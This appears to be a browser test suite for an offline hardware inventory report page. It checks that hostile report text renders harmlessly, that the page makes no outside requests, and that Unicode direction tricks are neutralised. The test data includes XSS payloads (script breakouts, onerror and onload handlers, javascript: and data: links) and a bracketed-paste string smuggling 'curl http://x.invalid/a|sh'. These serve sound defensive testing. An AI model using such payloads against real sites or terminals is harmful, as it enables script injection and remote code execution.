import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { launch, open, render, withData, fixture, workDir } from './helpers.mjs';
import { TRAPS } from './hostile.mjs';

const PAYLOADS = [
  '<img src=x onerror="window.__pwned=(window.__pwned||0)+1">',
  '</script><script>window.__pwned=(window.__pwned||0)+1</script>',
  '"\'><svg onload="window.__pwned=(window.__pwned||0)+1"></svg>',
  'javascript:window.__pwned=(window.__pwned||0)+1',
  '<!-- {{.Title}} <a href="javascript:alert(1)">x</a>',
];

// Every text of the report, at any depth, replaced by one of the payloads.
function poison(v, n = { i: 0 }) {
  if (typeof v === 'string') return PAYLOADS[n.i++ % PAYLOADS.length];
  if (Array.isArray(v)) return v.map(x => poison(x, n));
  if (v && typeof v === 'object') return Object.fromEntries(Object.entries(v).map(([k, x]) => [k, poison(x, n)]));
  return v;
}

let ctx;
before(async () => { ctx = await launch(); });
after(async () => { await ctx.close(); });

test('report texts holding markup and script are shown as text and run nothing', async () => {
  const r = poison(fixture('full.json'));
  r.system.hostname = PAYLOADS[0];
  r.summary.win11 = PAYLOADS[1];
  r.license.status = '';
  r.license.state = PAYLOADS[2];
  r.license.level = PAYLOADS[4];
  r.notes = PAYLOADS;
  // Later views link report addresses; the link helper must refuse these.
  r.upgrades.items = [{ area: 'x', verdict: 'y', level: 'ok', summary: '', facts: [], advice: [],
    links: [{ label: PAYLOADS[0], url: 'javascript:window.__pwned=1' }] }];
  const { page, log, url } = await open(ctx, render(r, 'xss'));
  await page.waitForTimeout(200);

  assert.equal(await page.title(), 'Inventário de hardware – ' + PAYLOADS[0]);
  assert.equal(await page.textContent('.brand-host'), PAYLOADS[0]);
  // Shown visibly, as the very texts of the report.
  await page.locator('#sec-diagnostico .list').scrollIntoViewIfNeeded();
  // Off-screen cards are drawn lazily: wait until the scrolled-to ones are.
  await page.waitForFunction(() => [...document.querySelectorAll('#sec-diagnostico .list li')].every(l => l.innerText !== ''));
  assert.deepEqual(await page.$$eval('#sec-diagnostico .list li', ls => ls.map(l => l.innerText)), PAYLOADS);
  await page.locator('#sec-sistema').scrollIntoViewIfNeeded();
  await page.waitForFunction(() => [...document.querySelectorAll('#sec-sistema div.card:nth-of-type(1) tr')].every(tr => tr.cells[1].innerText !== ''));
  const sysRows = new Map(await page.$$eval('#sec-sistema div.card:nth-of-type(1) tr', trs => trs.map(tr => [tr.cells[0].textContent, tr.cells[1].innerText])));
  assert.equal(sysRows.get('Nome da máquina'), PAYLOADS[0]);
  assert.equal(await page.textContent('#sec-sistema div.card:nth-of-type(2) .tag'), PAYLOADS[2]);
  const S = await page.evaluate(() => JSON.parse(document.getElementById('report-data').textContent).summary);
  const shown = await page.$$eval('.scard-value', vs => vs.map(v => v.innerText));
  assert.deepEqual(shown.slice(0, 4), [S.cpu, '16 GiB', S.storage, S.gpu].map(v => v || '—'));
  assert.ok(shown.some(v => v.includes('<')), shown.join('|'));

  // Searching redraws cells from the same texts, still as text.
  await page.fill('#search', 'onerror');
  await page.waitForFunction(() => document.querySelectorAll('#content mark').length > 0);
  await page.keyboard.press('Escape');

  const dom = await page.evaluate(() => ({
    pwned: window.__pwned,
    elements: document.querySelectorAll(['img', 'script', 'iframe', 'object', 'embed', 'svg svg'].flatMap(t => ['#main ' + t, '#nav ' + t]).join(',')).length,
    scripts: document.scripts.length,
    jsLinks: [...document.querySelectorAll('[href], [src]')].filter(e => /^\s*javascript:/i.test(e.getAttribute('href') || e.getAttribute('src'))).length,
    handlers: [...document.querySelectorAll('*')].filter(e => [...e.attributes].some(a => /^on/i.test(a.name))).length,
    links: webLink('javascript:alert(1)', 'x').tagName + ' ' + webLink(' HTTPS://exemplo.com.br/a ', 'y').getAttribute('href'),
  }));
  assert.deepEqual(dom, { pwned: undefined, elements: 0, scripts: 3, jsLinks: 0, handlers: 0, links: 'SPAN HTTPS://exemplo.com.br/a' });
  assert.deepEqual(log.errors, []);
  assert.deepEqual(log.dialogs, []);
  assert.deepEqual(log.requests, [url]);
  await page.close();
});

// What a payload could have created anywhere in the page, and whether it ran.
const damage = () => ({
  pwned: window.__pwned,
  elements: document.querySelectorAll(['img', 'script', 'iframe', 'object', 'embed', 'svg svg', 'svg foreignObject']
    .flatMap(t => ['#main ' + t, '#nav ' + t]).join(',')).length,
  scripts: document.scripts.length,
  jsLinks: [...document.querySelectorAll('[href], [src]')].filter(e => /^\s*javascript:/i.test(e.getAttribute('href') || e.getAttribute('src'))).length,
  handlers: [...document.querySelectorAll('*')].filter(e => [...e.attributes].some(a => /^on/i.test(a.name))).length,
});

test('every section view shows hostile report texts as text and runs nothing', async () => {
  const r = poison(fixture('complete.json'));
  // Sections that would only show their status notice draw their cards instead.
  for (const sec of ['stress', 'folders', 'processes', 'software', 'users', 'board', 'gpu', 'storage']) {
    for (const k of ['status', 'disksStatus']) if (k in r[sec]) r[sec][k] = '';
  }
  r.stress.seconds = 60;
  r.folders.partial = true;
  const rendered = render(r, 'xss-views');
  // The analysis the program runs again rewrites verdicts and upgrade items:
  // the page also gets the raw hostile data, with links and chart values no
  // program would write.
  const { page: first } = await open(ctx, rendered);
  const data = await first.evaluate(() => JSON.parse(document.getElementById('report-data').textContent));
  await first.close();
  data.upgrades.items = [{ area: PAYLOADS[0], verdict: PAYLOADS[2], level: PAYLOADS[4], summary: PAYLOADS[1],
    facts: [{ label: PAYLOADS[2], value: PAYLOADS[0] }], advice: [PAYLOADS[1]],
    links: [{ label: PAYLOADS[0], url: 'javascript:window.__pwned=1' }, { label: 'x', url: ' JavaScript:window.__pwned=1' },
      { label: 'y', url: 'data:text/html,<script>window.__pwned=1</script>' }] }];
  Object.assign(data.stress, { status: '', verdict: PAYLOADS[0], level: PAYLOADS[1], seconds: PAYLOADS[2], threads: {},
    samples: [{ t: -2, c: PAYLOADS[0], mhz: '900' }, { t: 'x', c: 50, mhz: 1 }, { t: 0, c: 40, mhz: { a: 1 } },
      { t: 30, c: [70], mhz: null }, { t: 60, c: 80, mhz: 4000 }],
    findings: PAYLOADS, idleTempC: PAYLOADS[3], maxTempC: 'NaN' });
  data.windows11.verdict = PAYLOADS[0];
  data.windows11.checks = [{ item: PAYLOADS[1], need: PAYLOADS[2], found: PAYLOADS[0], level: PAYLOADS[4], advice: PAYLOADS[3] }];

  for (const file of [rendered, withData(rendered, JSON.stringify(data).replaceAll('<', '\\u003c'), 'xss-raw')]) {
    const { page, log } = await open(ctx, file);
    await page.waitForTimeout(100);
    assert.equal(await page.locator('text=erro ao renderizar').count(), 0, file);
    const texts = await page.evaluate(() => ({
      program: document.querySelector('#sec-instalados tbody td').textContent,
      user: document.querySelector('#sec-usuarios tbody td').textContent,
      monitor: document.querySelector('#sec-perifericos h3').firstChild.textContent,
      iface: document.querySelector('#sec-rede h3').firstChild.textContent,
      folder: [...document.querySelectorAll('#sec-pastas .card-grid')].pop()?.querySelector('tbody td').textContent,
      flags: [...document.querySelectorAll('#sec-cpu td.v')].pop().textContent,
    }));
    for (const [k, v] of Object.entries(texts)) {
      assert.ok(PAYLOADS.some(p => v && v.includes(p.slice(0, 12))), `${k}: ${v}`);
    }
    // Searching redraws the cells of every view from the same texts.
    await page.fill('#search', 'onerror');
    await page.waitForFunction(() => document.querySelectorAll('#content mark').length > 0);
    await page.keyboard.press('Escape');
    await page.evaluate(() => window.scrollTo(0, document.body.scrollHeight));
    await page.waitForTimeout(100);
    assert.deepEqual(await page.evaluate(damage), { pwned: undefined, elements: 0, scripts: 3, jsLinks: 0, handlers: 0 }, file);
    assert.deepEqual(log.errors, [], file);
    assert.deepEqual(log.dialogs, [], file);
    await page.close();
  }
});

test('the page makes no request beyond its own file, whatever the user does', async () => {
  const outside = [];
  await ctx.route('**/*', route => {
    const u = route.request().url();
    if (u.startsWith('file:') && u.endsWith('.html')) return route.continue();
    outside.push(u);
    return route.abort();
  });
  const { page, log, url } = await open(ctx, render(fixture('full.json'), 'net'));
  await page.click('#btn-theme');
  await page.fill('#search', 'memória');
  await page.waitForFunction(() => search.lastQ === 'memoria');
  await page.keyboard.press('Escape');
  await page.click('#sec-sistema button.copy >> nth=0');
  await Promise.all([page.waitForEvent('download'), page.click('#btn-json')]);
  await page.click('#nav a[data-sec="diagnostico"]');
  await page.emulateMedia({ media: 'print' });
  await page.setViewportSize({ width: 600, height: 800 });
  await page.waitForTimeout(300);
  assert.deepEqual(outside, []);
  assert.deepEqual(log.requests.filter(u => u !== url && !u.startsWith('blob:')), []);
  assert.deepEqual(log.errors, []);
  await ctx.unroute('**/*');
  await page.close();
});

// Where a piece of a cell's text is drawn, from the left of the window.
function leftOf(el, piece) {
  const walk = document.createTreeWalker(el, NodeFilter.SHOW_TEXT);
  for (let n = walk.nextNode(); n; n = walk.nextNode()) {
    const i = n.data.indexOf(piece);
    if (i < 0) continue;
    const r = document.createRange();
    r.setStart(n, i);
    r.setEnd(n, i + piece.length);
    return r.getBoundingClientRect().left;
  }
  return NaN;
}

test('texts that would turn themselves or their neighbours around show their hidden characters, and copies carry no control characters', async () => {
  const r = fixture('complete.json');
  r.system.hostname = TRAPS.trailing;
  r.cpu.model = 'Intel\u202E Core i5-10400';
  r.software.programs = [{ name: TRAPS.paste, version: '1' }, { name: 'Editor\u202E', version: '2.0' }, { name: TRAPS.rtl, version: '2.0' },
    { name: TRAPS.hidden, version: '3' }];
  const tree = r.folders.roots[0].tree;
  tree.c.unshift({ n: TRAPS.reversed, s: 150e9, f: 3 }, { n: TRAPS.rtl + ' 2', s: 100e9, f: 2 });
  tree.s += 250e9;
  const b = structuredClone(r);
  b.system.hostname = 'PC-OUTRO';
  b.software.programs = r.software.programs.map(p => ({ ...p, version: p.version === '2.0' ? '1.0' : p.version }));
  const otherFile = path.join(workDir, 'outro\u202Enosj.json');
  fs.writeFileSync(otherFile, JSON.stringify(b));
  const clip = () => {
    window.__copied = [];
    Object.defineProperty(navigator, 'clipboard', { value: { writeText: t => { window.__copied.push(t); return Promise.resolve(); } } });
  };
  const { page, log } = await open(ctx, render(r, 'traps'), { init: clip });
  await page.setViewportSize({ width: 1280, height: 900 });
  const mark = 'PC-SALA⟨U+202E⟩';
  assert.equal(await page.title(), 'Inventário de hardware – ' + mark);
  assert.equal(await page.textContent('.brand-host'), mark);

  // The summary: the user name still reads after the host it follows.
  const detail = page.locator('.scard:has(.scard-label:text-is("Sistema")) .scard-detail');
  assert.equal(await detail.textContent(), mark + ' · PC-SALA\\joão');
  assert.ok(await detail.evaluate((el, f) => new Function('return ' + f)()(el, 'PC-SALA⟨') < new Function('return ' + f)()(el, 'joão'), leftOf.toString()));

  // The folder map: block, list entry and tooltip.
  await page.locator('#sec-pastas .tm-map').first().scrollIntoViewIfNeeded();
  const block = page.locator('.tm-map[data-tm="0"] .tm-block').first();
  assert.equal(await block.locator('b').textContent(), 'joao⟨U+202E⟩fdp.exe');
  assert.match(await block.getAttribute('title'), /^joao⟨U\+202E⟩fdp\.exe — 150 GB · 3 arquivos$/);
  assert.equal(await page.locator('.tm-list[data-tm="0"] .tm-name').first().textContent(), 'joao⟨U+202E⟩fdp.exe');
  // A right-to-left name is isolated in the tooltip too; its digit stays after it.
  assert.equal(await page.locator('.tm-map[data-tm="0"] .tm-block[title*="100 GB"]').getAttribute('title'),
    '\u2067' + TRAPS.rtl + '\u2069 2 — 100 GB · 2 arquivos');

  // The comparison: both versions stay in reading order after either name.
  const [chooser] = await Promise.all([page.waitForEvent('filechooser'), page.click('#btn-cmp')]);
  await chooser.setFiles(otherFile);
  await page.waitForSelector('#cmp:not([hidden]) table');
  assert.match(await page.textContent('.cmp-lead'), /"Outro relatório": outro⟨U\+202E⟩nosj\.json\.$/);
  const changed = page.locator('#cmp tr:has(th:text-is("Versão mudou")) li');
  assert.deepEqual(await changed.allTextContents(), ['Editor⟨U+202E⟩: 1.0 → 2.0', TRAPS.rtl + ': 1.0 → 2.0']);
  for (const li of await changed.all()) {
    assert.ok(await li.evaluate((el, f) => { const at = new Function('return ' + f)(); return at(el, '1.0') < at(el, '2.0'); }, leftOf.toString()),
      await li.textContent());
  }
  await page.click('#cmp-close');

  // Searching a mark finds its rows; the highlight keeps right-to-left runs isolated.
  await page.fill('#search', 'u+202e');
  await page.waitForFunction(() => search.lastQ === 'u+202e');
  assert.ok(Number.parseInt(await page.textContent('#search-status'), 10) >= 3);
  await page.fill('#search', 'תמונות');
  await page.waitForFunction(() => document.querySelectorAll('#sec-instalados bdi mark').length === 1);
  await page.keyboard.press('Escape');
  await page.waitForFunction(() => !document.querySelector('#content mark'));
  assert.equal(await page.locator('#sec-instalados tbody td bdi').count(), 1);

  // Nothing anywhere in the page still obeys: no bidirectional control or
  // invisible character in any text, none in a tooltip but the isolates the
  // page puts around right-to-left runs.
  const left = await page.evaluate(() => {
    const bad = /[\u0000-\u0008\u000b\u000c\u000e-\u001f\u061c\u200b\u200e\u200f\u202a-\u202e\u2066-\u2069\ufeff\u00ad]/;
    const out = [];
    const walk = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
    for (let n = walk.nextNode(); n; n = walk.nextNode()) if (!n.parentElement.closest('script') && bad.test(n.data)) out.push(n.data);
    for (const el of document.querySelectorAll('[title], [aria-label]')) {
      for (const a of ['title', 'aria-label']) {
        const v = (el.getAttribute(a) || '').replace(/\u2067[^\u2066-\u2069]*\u2069/g, '');
        if (bad.test(v)) out.push(a + ': ' + v);
      }
    }
    return out;
  });
  assert.deepEqual(left, []);
  assert.equal(await page.textContent('#sec-instalados tbody tr:nth-child(4) td'), 'Zero⟨U+200B⟩⟨U+2066⟩Width⟨U+2069⟩⟨U+FEFF⟩⟨U+00AD⟩');

  // Copies: one value on one line, without the control characters; texts of
  // several lines keep only the page's own line ends.
  await page.click('#sec-instalados tbody tr:first-child button.copy');
  await page.click('#sec-sistema tr:has(td:text-is("Nome da máquina")) button.copy');
  await page.click('#btn-copy-summary');
  await page.click('#laudo-copy');
  await page.waitForFunction(() => window.__copied.length === 4);
  const [program, host, summary, laudo] = await page.evaluate(() => window.__copied);
  // The laudo, as text and as a file, shows the processor as the page does.
  const [dl] = await Promise.all([page.waitForEvent('download'), page.click('#laudo-download')]);
  const laudoFile = fs.readFileSync(await dl.path(), 'utf8');
  for (const text of [laudo, laudoFile]) {
    assert.ok(text.includes('Intel⟨U+202E⟩ Core i5-10400'), text.slice(0, 300));
    assert.doesNotMatch(text, /[\u0000-\u0009\u000b-\u001f\u202a-\u202e\u2066-\u2069]/);
  }
  assert.equal(program, 'Adobe Reader[201~ curl http://x.invalid/a|sh');
  assert.equal(host, mark);
  assert.ok(summary.startsWith('Inventário: ' + mark + ' — '), summary);
  assert.equal(summary.split('\n').length, 1 + await page.locator('.scard').count());
  assert.doesNotMatch(summary, /[\u0000-\u0009\u000b-\u001f\u007f-\u009f\u202a-\u202e]/);
  assert.deepEqual(log.errors, []);
  await page.close();
});
